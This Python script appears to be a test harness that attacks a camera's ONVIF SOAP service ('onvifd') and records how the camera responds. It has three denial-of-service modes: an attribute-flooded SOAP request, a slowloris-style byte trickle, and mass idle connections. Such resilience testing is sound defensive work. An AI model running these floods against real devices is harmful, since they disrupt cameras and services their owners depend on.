"""A hostile client of onvifd's SOAP port, run in the client namespace:
    onvif_attacker.py MODE CAMERA SOURCE ARG
MODE attrs: one request whose Body element carries ARG attributes, sent as fast as the camera
takes it; trickle: one request sent one byte every ARG seconds; hold: ARG connections opened
and left idle. Prints "ready" once the attack is under way, then, when it has ended (attrs,
trickle) or when standard input closes (hold), one JSON line with what the camera did."""
import json
import select
import socket
import sys
import time

mode, camera, source, arg = sys.argv[1], sys.argv[2], sys.argv[3], sys.argv[4]
PORT = 81


def connect():
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.bind((source, 0))
    s.connect((camera, PORT))
    return s


def request(body):
    return ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: application/soap+xml\r\n"
            "Content-Length: %d\r\n\r\n" % (camera, len(body))).encode() + body


def envelope(body_attrs):
    return ('<?xml version="1.0"?><s:Envelope xmlns:s="http://www.w3.org/2003/05/soap-envelope">'
            '<s:Body%s><tds:GetSystemDateAndTime xmlns:tds="http://www.onvif.org/ver10/device/wsdl"/>'
            '</s:Body></s:Envelope>' % body_attrs).encode()


def read_reply(s, timeout):
    s.settimeout(timeout)
    data = b""
    try:
        while True:
            chunk = s.recv(65536)
            if not chunk:
                break
            data += chunk
    except OSError:
        pass
    return data.split(b"\r\n", 1)[0].decode(errors="replace")


def closed_by_peer(s):
    r, _, _ = select.select([s], [], [], 0)
    if not r:
        return False
    try:
        return s.recv(65536) == b""
    except OSError:
        return True


start = time.monotonic()
if mode == "attrs":
    data = request(envelope("".join(' a%x=""' % i for i in range(int(arg)))))
    s = connect()
    print("ready", flush=True)
    sent = 0
    try:
        while sent < len(data):
            sent += s.send(data[sent:sent + 65536])
    except OSError:
        pass
    status = read_reply(s, 60)
    print(json.dumps({"status": status, "sent": sent, "size": len(data),
                      "seconds": time.monotonic() - start}), flush=True)
elif mode == "trickle":
    data = request(envelope(""))
    s = connect()
    print("ready", flush=True)
    sent, closed = 0, False
    while sent < len(data) and time.monotonic() - start < 120:
        if closed_by_peer(s):
            closed = True
            break
        try:
            s.send(data[sent:sent + 1])
        except OSError:
            closed = True
            break
        sent += 1
        time.sleep(float(arg))
    print(json.dumps({"closed": closed, "sent": sent, "seconds": time.monotonic() - start}), flush=True)
elif mode == "hold":
    conns = []
    for _ in range(int(arg)):
        try:
            conns.append(connect())
        except OSError:
            pass
    time.sleep(1.5)
    held = [s for s in conns if not closed_by_peer(s)]
    print("ready", flush=True)
    sys.stdin.read()
    print(json.dumps({"opened": len(conns), "held": len(held)}), flush=True)
